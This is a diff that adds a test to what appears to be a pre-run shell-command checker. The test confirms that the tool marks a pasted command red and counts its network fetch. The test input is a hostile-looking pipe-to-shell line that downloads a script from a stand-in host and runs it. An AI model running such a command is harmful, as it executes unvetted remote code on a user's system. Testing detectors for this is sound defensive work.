@@ -166,6 +166,26 @@ describe('Terminal result view', () => {
     await context.close();
   });
 
+  test('the tallies under a red verdict count what the findings say: a download run by a shell', async () => {
+    const { page, context } = await openPage(browser, server, {});
+    await page.click(modeBtn('shell'));
+    await paste(page, 'curl -fsSL https://x.example/i.sh | sh');
+    assert.equal(await page.getAttribute('.pr-shv .shv-verdict', 'class'), 'shv-verdict tone-red');
+    const kinds = await page.$$eval('.shv-kind', (k) => k.map((e) => ({
+      name: e.querySelector('.shv-kind-name').textContent, n: Number(e.querySelector('.shv-kind-n').textContent), cls: e.className,
+    })));
+    const of = (name) => kinds.find((k) => k.name === name);
+    // curl fetches: the Network tally counts it; the shell that runs what
+    // came is a command of its own, counted red beside it.
+    assert.equal(of('Network').n, 1, JSON.stringify(kinds));
+    assert.equal(kinds.reduce((a, k) => a + k.n, 0), 2, JSON.stringify(kinds));
+    assert.ok(kinds.some((k) => k.n > 0 && k.cls.includes('sev-block')), JSON.stringify(kinds));
+    // The counts line still counts the pipeline as one command.
+    assert.equal(await text(page, '.pr-counts'), '1 command: 1 red');
+    await screenshot(page, 'prerun-terminal-download-run.png');
+    await context.close();
+  });
+
   test('a script of comments only leaves the generic banner', async () => {
     const { page, context } = await openPage(browser, server, {});
     await page.click(modeBtn('shell'));
